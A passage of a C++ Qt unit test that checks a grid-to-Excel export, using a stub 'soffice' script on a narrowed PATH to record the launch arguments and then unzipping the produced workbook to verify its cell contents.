    ASSERT_TRUE(dir.isValid());
    const QString bin = dir.filePath(u"bin"_s);
    ASSERT_TRUE(QDir().mkpath(bin));
    const QString record = dir.filePath(u"soffice.rec"_s);
    {
        // The block closes the file before the script is started: Linux refuses to execute a file
        // that is still open for writing, and closing also flushes its content.
        QFile script(bin + u"/soffice"_s);
        ASSERT_TRUE(script.open(QIODevice::WriteOnly));
        // The script uses only the shell's own printf and echo, because PATH will hold nothing but
        // its folder. It writes one argument per line; END tells the reader that the record is
        // complete.
        script.write("#!/bin/sh\n{ printf '%s\\n' \"$@\"; echo END; } > '" + record.toUtf8() + "'\n");
        script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    }
    // Stays in force to the end of the test, so the last export, which fails, does not touch the
    // user's cache folder either.
    ScopedEnv cache("XDG_CACHE_HOME", dir.path().toUtf8());
    const TStringGrid grid = gridOf({{u" No."_s, u"Tree 1"_s, u"Size"_s}, {u"1"_s, u"【docs】"_s, u"12"_s}});
    TColTypes types = allText();
    types[2] = u'I';
    {
        // PATH is narrowed for the export only; unzip below has to be found through the normal
        // PATH.
        ScopedEnv path("PATH", bin.toUtf8());
        ASSERT_TRUE(ExportGridToExcel(grid, types));
    }
    QString recorded;
    // The program runs on its own after the export returns, so the record is polled: 500 rounds of
    // 20 ms, about ten seconds at most. Waiting for END avoids judging a half-written file.
    for (int i = 0; i < 500 && !recorded.endsWith(u"END\n"_s); ++i) {
        QThread::msleep(20);
        QFile f(record);
        if (f.open(QIODevice::ReadOnly))
            recorded = QString::fromUtf8(f.readAll());
    }
    const QStringList args = recorded.split(u'\n');
    // "-n", the file name and END each end with a line break, so the split gives three parts and
    // an empty one after the last break.
    ASSERT_EQ(args.size(), 4) << recorded.toStdString();
    EXPECT_EQ(args[0], u"-n"_s);
    EXPECT_TRUE(args[1].startsWith(dir.filePath(u"Quillmk/Quillmark-"_s))) << args[1].toStdString();
    EXPECT_TRUE(QFileInfo(args[1]).isFile());

    QProcess unzip;
    // An .xlsx is a zip archive, and -p prints the one entry to standard output without unpacking
    // files.
    unzip.start(u"unzip"_s, {u"-p"_s, args[1], u"xl/worksheets/sheet1.xml"_s});
    ASSERT_TRUE(unzip.waitForFinished());
    const QString sheet = QString::fromUtf8(unzip.readAllStandardOutput());
    EXPECT_TRUE(sheet.contains(u"<t>【docs】</t>"_s)) << sheet.toStdString();
    // "Size" is grid column 2 and therefore B. Its value stands in <v> as a number, which shows
    // that the integer type reached the file.
    EXPECT_TRUE(sheet.contains(u"<c r=\"B2\" s=\"1\"><v>12</v>"_s)) << sheet.toStdString();

    // This folder does not exist, so no program can be found; the export must report that, not
    // succeed merely because the workbook could be written.
    ScopedEnv emptyPath("PATH", dir.filePath(u"nothing"_s).toUtf8());
    EXPECT_FALSE(ExportGridToExcel(grid, types));
}
